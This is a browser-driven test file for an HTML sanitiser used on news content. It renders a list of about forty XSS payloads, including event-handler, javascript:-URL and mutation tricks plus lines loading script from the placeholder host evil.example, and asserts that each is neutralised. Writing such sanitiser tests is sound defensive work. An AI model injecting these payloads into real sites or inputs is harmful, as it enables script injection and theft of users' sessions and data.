// The sanitiser against a corpus of XSS payloads, in Chromium: the DOM that
// DOMPurify relies on is the browser's own, and a payload that survived would
// really run (every one of them sets window.__pwned or opens a dialog).
import { build } from 'vite'
import type { Browser, Page } from 'playwright-core'
import { fileURLToPath } from 'node:url'
import { afterAll, beforeAll, describe, expect, it } from 'vitest'
import { launchBrowser } from '../../scripts/chromium.mjs'

/** Payloads that run script, load a document or leave the screen when rendered unsanitised. */
const XSS: string[] = [
  '<script>window.__pwned=1</script>',
  '<SCRIPT SRC=//evil.example/x.js></SCRIPT>',
  '<img src=x onerror="window.__pwned=1">',
  '<img src="x" ONERROR=window.__pwned=1>',
  '<svg onload=window.__pwned=1><circle r="1"/></svg>',
  '<svg><script>window.__pwned=1</script></svg>',
  '<math><mtext><table><mglyph><style><img src=x onerror=window.__pwned=1>',
  '<body onload=window.__pwned=1>',
  '<iframe src="javascript:window.__pwned=1"></iframe>',
  '<iframe srcdoc="<script>window.__pwned=1</script>"></iframe>',
  '<object data="javascript:window.__pwned=1"></object>',
  '<embed src="data:text/html,<script>window.__pwned=1</script>">',
  '<a href="javascript:window.__pwned=1">点我</a>',
  '<a href="JaVaScRiPt:window.__pwned=1">点我</a>',
  '<a href="&#106;avascript:window.__pwned=1">点我</a>',
  '<a href="  javascript:window.__pwned=1">点我</a>',
  '<a href="vbscript:msgbox(1)">点我</a>',
  '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">点我</a>',
  '<a href="https://example.com" target="_blank" onclick="window.__pwned=1">外链</a>',
  '<form action="javascript:window.__pwned=1"><button>提交</button></form>',
  '<button formaction="javascript:window.__pwned=1">x</button>',
  '<input autofocus onfocus=window.__pwned=1>',
  '<details open ontoggle=window.__pwned=1>',
  '<video><source onerror="window.__pwned=1"></video>',
  '<audio src=x onerror=window.__pwned=1>',
  '<div style="background:url(javascript:window.__pwned=1)" onmouseover="window.__pwned=1">x</div>',
  '<p onclick="window.__pwned=1">段落</p>',
  '<meta http-equiv="refresh" content="0;url=javascript:window.__pwned=1">',
  '<base href="javascript:window.__pwned=1//">',
  '<link rel="import" href="//evil.example/x.html">',
  '<style>@import "//evil.example/x.css";</style>',
  '<img src="javascript:window.__pwned=1">',
  '<noscript><p title="</noscript><img src=x onerror=window.__pwned=1>">',
  '<template><script>window.__pwned=1</script></template>',
  '<a href="#" id="x"><img src=x onerror=window.__pwned=1></a>',
  '"><script>window.__pwned=1</script>',
  '<scr<script>ipt>window.__pwned=1</scr</script>ipt>',
  '<img src=x:alert(alt) onerror=eval(src) alt=0>',
  '<map name="m"><area href="javascript:window.__pwned=1"></map>',
]


/**
 * What one rendered payload left behind: `dangers` lists tags and attributes still in the DOM,
 * `pwned` tells whether script ran. A payload passes with an empty list and false.
 */
interface Findings {
  dangers: string[]
  pwned: boolean
}

/**
 * Types only. The global itself comes from the bundle, whose `iife` format and name `RichText` put
 * the module's exports on the page's window.
 */
declare global {
  interface Window {
    RichText: { sanitizeRichText(html: unknown, picture?: (src: string) => string): string; LINK_ADDRESS: string }
    __pwned?: number
  }
}

let browser: Browser
let page: Page
/**
 * Counted on the test's side, where the page's dialog events arrive. It is never reset, so a test
 * compares it with the count taken before its own payload.
 */
let dialogs = 0

/**
 * Builds the sanitiser in memory as one plain script: `write: false` leaves no files, and
 * `configFile: false` keeps the project's own Vite settings out.
 */
async function bundle(): Promise<string> {
  const output = await build({
    configFile: false,
    logLevel: 'silent',
    build: {
      write: false,
      minify: false,
      lib: { entry: fileURLToPath(new URL('./sanitize.ts', import.meta.url)), formats: ['iife'], name: 'RichText' },
    },
  })
  // Vite's build may return one result, a list of them or a watcher; the check for `output` rules
  // out the watcher before the code is read.
  const first = Array.isArray(output) ? output[0] : output
  if (!first || !('output' in first)) throw new Error('no bundle')
  return first.output[0].code
}

beforeAll(async () => {
  const [code, launched] = await Promise.all([bundle(), launchBrowser()])
  browser = launched
  page = await browser.newPage()
  page.on('dialog', (dialog) => {
    dialogs += 1
    // With a listener registered, Playwright leaves the dialog to it; an open one would block the
    // page and hang the test.
    void dialog.dismiss()
  })
  await page.setContent('<!doctype html><html><body></body></html>')
  await page.addScriptTag({ content: code })
})

afterAll(async () => {
  // `browser` is still unset when the bundle or the launch failed in `beforeAll`.
  await browser?.close()
})

/** Renders the sanitised payload into the page, lets it load, and lists what could still run or navigate. */
function render(html: string): Promise<Findings> {
  // The callback runs inside the page and cannot reach this module's variables, so the payload
  // goes in as an argument and the findings come back as plain data.
  return page.evaluate(async (payload) => {
    // All payloads share one page, so a flag set by an earlier one must not count here.
    window.__pwned = undefined
    const host = document.createElement('div')
    // The host is in the document before it is filled, and the previous payload's elements leave
    // with the swap.
    document.body.replaceChildren(host)
    host.innerHTML = window.RichText.sanitizeRichText(payload)
    // Clicks set off click handlers and script links. The optional call is for elements without a
    // `click` method, such as SVG ones.
    for (const el of Array.from(host.querySelectorAll('*'))) (el as HTMLElement).click?.()
    // Load errors and toggle events fire later than the markup is set; without the pause their
    // handlers would be missed.
    await new Promise((r) => setTimeout(r, 30))
    const scriptUrl = /^\s*(javascript|vbscript|data:text\/html)/i
    const banned = ['script', 'iframe', 'object', 'embed', 'form', 'svg', 'math', 'style', 'base', 'meta', 'link', 'area', 'template']
    const dangers: string[] = []
    for (const el of Array.from(host.querySelectorAll('*'))) {
      const tag = el.tagName.toLowerCase()
      if (banned.includes(tag)) dangers.push(tag)
      for (const attr of Array.from(el.attributes)) {
        const name = attr.name.toLowerCase()
        // An `href` counts whatever its address, even a plain https one: links must come out
        // without it, their address kept under `LINK_ADDRESS`.
        if (name.startsWith('on') || ['href', 'action', 'formaction', 'srcdoc', 'target', 'xlink:href'].includes(name)) dangers.push(`${tag}[${name}]`)
        // Values are read after the parser decoded them, so `&#106;avascript:` is matched as
        // `javascript:`. Such an `href` is listed twice, by name and with its value.
        if (scriptUrl.test(attr.value)) dangers.push(`${tag}[${name}=${attr.value}]`)
      }
    }
    return { dangers, pwned: window.__pwned !== undefined }
  }, html)
}

/**
 * Boils the sanitised body down to what a reader would see. The host stays outside the document,
 * and null stands for an element or attribute that is absent.
 */
const shape = (html: string) => page.evaluate((payload) => {
  const host = document.createElement('div')
  host.innerHTML = window.RichText.sanitizeRichText(payload)
  const link = host.querySelector('a')
  return {
    paragraphs: host.querySelectorAll('p').length,
    strong: host.querySelector('strong')?.textContent ?? null,
    img: host.querySelector('img')?.getAttribute('src') ?? null,
    link: link ? { text: link.textContent, href: link.hasAttribute('href'), kept: link.getAttribute(window.RichText.LINK_ADDRESS) } : null,
  }
}, html)

describe('sanitizeRichText', () => {
  it.each(XSS)('leaves nothing that runs or navigates: %s', async (payload) => {
    const before = dialogs
    expect(await render(payload)).toEqual({ dangers: [], pwned: false })
    expect(dialogs).toBe(before)
  })

  it('keeps the body of a news item: paragraphs, emphasis, pictures and the text of links', async () => {
    expect(await shape('<p>第一段<strong>重点</strong></p><p><img src="https://img.example/a.png" alt="图"></p><p><a href="https://example.com/x" target="_blank">原文</a></p>')).toEqual({
      paragraphs: 3, strong: '重点', img: 'https://img.example/a.png', link: { text: '原文', href: false, kept: 'https://example.com/x' },
    })
  })

  it('keeps no address for a script link, and gives "" for what is no text', async () => {
    // The text survives while both the `href` and the kept address are missing.
    expect((await shape('<a href="javascript:window.__pwned=1">点我</a>')).link).toEqual({ text: '点我', href: false, kept: null })
    expect(await page.evaluate(() => [undefined, null, 0, {}, ''].map((v) => window.RichText.sanitizeRichText(v)))).toEqual(['', '', '', '', ''])
  })
})

describe('pictures of the body', () => {
  it.each([
    ['./uploads/demo/p05.png', 'https://front.example/uploads/demo/p05.png'],
    ['/uploads/a.png', 'https://front.example/uploads/a.png'],
    ['https://img.example/a.png', 'https://img.example/a.png'],
    ['//img.example/a.png', '//img.example/a.png'],
  ])('%s loads from %s, wherever the page is served', async (src, shown) => {
    // The callback is written inside the page function because functions cannot be passed as
    // arguments. It turns "./uploads/demo/p05.png" into "/uploads/demo/p05.png" and puts the host
    // in front; the addresses with a host of their own are expected back unchanged.
    const html = await page.evaluate((s) => window.RichText.sanitizeRichText(`<p><img src="${s}"></p>`, (p: string) => 'https://front.example' + p.replace(/^\./, '')), src)
    expect(html).toBe(`<p><img src="${shown}"></p>`)
  })
})
